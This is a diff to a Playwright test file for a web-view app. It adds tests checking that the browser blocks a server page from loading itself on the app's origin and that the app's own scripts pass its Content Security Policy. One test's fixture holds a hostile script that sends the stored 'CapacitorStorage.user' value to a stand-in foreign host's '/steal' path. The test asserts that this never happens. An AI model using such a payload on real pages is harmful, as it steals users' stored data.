@@ -40,6 +40,32 @@ document.getElementById('done').textContent=out.join('|');`),
     expect(await stack(page)).toEqual(['/'])
   })
 
+  test('a server page cannot take its own frame to the app\'s origin: the browser stops it before a request', async ({ openApp, appUrl, standIn }) => {
+    // On the app's origin (through the proxy in front of it), a page that would read the stored user.
+    const own = '/App.php/Shops/wzinfo/own-origin'
+    standIn.scriptNext(own, {
+      body: hostilePage(`new Image().src='${standIn.foreignUrl}/steal?d='+encodeURIComponent(String(localStorage.getItem('CapacitorStorage.user')));`),
+    })
+    standIn.scriptNext(LIST, { body: hostilePage(`location.href='${appUrl.replace(/\/$/, '')}${own}'`) })
+    const page = await openArticles(openApp)
+    await expect.poll(() => standIn.requests(LIST).length).toBe(1)
+    await page.waitForTimeout(800)
+    expect(standIn.requests('/steal')).toHaveLength(0)
+    expect(standIn.requests(own)).toHaveLength(0)
+    expect(await stack(page)).toEqual(['/'])
+  })
+
+  test('the app itself runs under the policy: its early settings script runs and nothing of its own is refused', async ({ openApp, page }) => {
+    const refused: string[] = []
+    page.on('console', (m) => {
+      if (m.text().includes('Content Security Policy')) refused.push(m.text())
+    })
+    await openArticles(openApp)
+    await expect(listFrame(page).getByRole('link', { name: /毛孔粗大/ })).toBeVisible()
+    expect(await page.evaluate(() => typeof (window as { __qivConfig?: unknown }).__qivConfig)).toBe('object')
+    expect(refused).toEqual([])
+  })
+
   test('a list page covered by the article it opened opens nothing more', async ({ openApp, standIn }) => {
     // The server's list page keeps posting, as a faulty page beneath another screen would.
     standIn.scriptNext(LIST, {
